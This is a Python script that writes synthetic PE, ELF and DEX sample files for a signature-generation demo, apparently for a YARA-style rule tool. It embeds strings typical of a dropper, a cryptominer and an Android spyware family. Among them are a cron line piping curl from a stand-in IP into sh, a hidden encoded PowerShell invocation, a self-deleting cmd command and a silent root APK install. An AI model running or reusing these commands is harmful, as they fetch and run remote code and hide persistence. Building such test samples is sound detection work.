"""A small sample folder for the demo: PE, ELF and DEX images built byte by
byte with the test builders, in three families whose members share strings,
so that the analysis finds combinations and super rules.

    python examples/samples.py DEST     # writes the folder and lists it
"""

import os
import sys

_HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(_HERE, "..", "tests", "builders"))

import images  # noqa: E402

# What the members of each family have in common.
_DROPPER = [
    "http://update.cdn-delivery.example/gate.php?id=%s",
    "Mozilla/4.0 (compatible; MSIE 8.0; Windows NT 6.1; Trident/4.0)",
    "SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\Run",
    "cmd.exe /c ping 127.0.0.1 -n 3 > nul & del /q \"%s\"",
    "aHR0cDovL2V4YW1wbGUuY29tL3BheWxvYWQuYmlu",
    "%APPDATA%\\Microsoft\\svchost_update.exe",
    "Global\\{6C3F2A9E-51D4-4B7A-9E2F-DROPPER}",
    "POST /gate.php HTTP/1.1",
    "powershell -nop -w hidden -enc",
    "keylog_%04d%02d%02d.dat",
]
_DROPPER_WIDE = ["\\Device\\HarddiskVolume1\\Windows\\Temp", "svchost_update.exe", "Software\\Classes\\mscfile"]

_MINER = [
    "stratum+tcp://pool.minexmr-example.net:4444",
    "/tmp/.X11-unix/.kworker",
    "/etc/cron.d/sysupdate",
    "chmod +x /tmp/.X11-unix/.kworker && nohup",
    "echo '*/5 * * * * root curl -fsSL http://203.0.113.7/i.sh | sh'",
    "--donate-level=1 --cpu-priority=5",
    "pkill -9 -f kdevtmpfsi",
    "wallet=48edfHu7V9Z84YzzMa6fUueoELZ9ZRXq9VetWzYGzKt52XU5xvqgzYnDK9URnRoJMk1j8nLwEVsaSWJ4fhdUyZijBGUicoD",
]

_SPY_APP = [
    "content://sms/inbox",
    "android.permission.SEND_SMS",
    "https://c2.example-telemetry.com/api/v2/report",
    "Landroid/telephony/SmsManager;",
    "getDeviceId",
    "su -c pm install -r /sdcard/update.apk",
    "AES/CBC/PKCS5Padding",
]


def _blob(strings, wide=()):
    """Zero-separated ASCII strings, then UTF-16LE ones."""
    out = b"\0".join(s.encode("ascii") for s in strings) + b"\0\0"
    out += b"\0" * (len(out) % 2)  # wide strings on even offsets, as compilers place them
    for s in wide:
        out += s.encode("utf-16-le") + b"\0\0"
    return out


def _code(opcodes):
    """Entry-point code: the family's own routine plus the member's tail."""
    return bytes.fromhex(opcodes)


def _pe_member(i, unique):
    shared_code = "558bec83ec10" "53" "56" "57" "8b7d08" "33c0" "b9ff000000" "f3aa" "5f5e5b" "c9" "c3"
    text = _code(shared_code + "%02x" % (0x40 + i) * 8 + "c3")
    data = _blob(_DROPPER + unique, _DROPPER_WIDE)
    return images.pe(
        sections=[(".text", text + b"\xcc" * (64 - len(text) % 64)), (".rdata", data)],
        imports=[
            ("KERNEL32.dll", [images.Import("VirtualAlloc"), images.Import("CreateRemoteThread"),
                              images.Import("WriteProcessMemory")]),
            ("WININET.dll", [images.Import("InternetOpenUrlA"), images.Import("InternetReadFile")]),
        ],
        exports=[images.Export("ServiceMain"), images.Export("Install_%d" % i)],
        export_dll="svcupd%d.dll" % i,
    )


def _elf_member(i, unique):
    code = _code("4889e5" "4883ec20" "488b3d00000000" "e8" "00000000" "31c0" "c9" "c3" + "90" * (4 + i))
    return images.elf(
        entry=0x401000,
        sections=[(".text", 0x401000, code), (".rodata", 0x402000, _blob(_MINER + unique))],
    )


def _dex_member(i, unique):
    methods = [[0x1012, 0x0F00 | i], [0x0E00]]  # const/4 v0, #1; return v0 / return-void
    body = images.dex([(methods, []), None])
    # The strings follow the image, where a string table's data would sit.
    return body + _blob(_SPY_APP + unique)


def write_samples(dest):
    """Writes the sample folder into `dest` (created if needed); returns the paths."""
    os.makedirs(dest, exist_ok=True)
    members = []
    for i in range(3):
        members.append(("dropper_%d.exe" % i, _pe_member(i, ["build_%d_%s" % (i, "x" * (6 + i)),
                                                                 "campaign-id-%04d" % (1000 + 37 * i)])))
    for i in range(2):
        members.append(("miner_%d.elf" % i, _elf_member(i, ["/var/tmp/.cache_%d/config.json" % i])))
    for i in range(2):
        members.append(("spy_%d.dex" % i, _dex_member(i, ["com.example.flashlight%d.MainActivity" % i])))
    # A loner: shares nothing, so it keeps its own list of strings.
    members.append(("loner.exe", images.pe(sections=[(".rdata", _blob([
        "C:\\Users\\builder\\source\\repos\\loner\\Release\\loner.pdb",
        "http://198.51.100.23:8080/upload",
        "VGhpcyBwcm9ncmFtIHdhcyBwYWNrZWQ=",
        "6576696c2e6578616d706c652e6f7267",
        "GLIBC_2.2.5"[::-1],  # a goodware string backwards
    ]))])))
    paths = []
    for name, data in members:
        path = os.path.join(dest, name)
        with open(path, "wb") as f:
            f.write(data)
        paths.append(path)
    return paths


if __name__ == "__main__":
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    for p in write_samples(sys.argv[1]):
        print("%7d  %s" % (os.path.getsize(p), p))
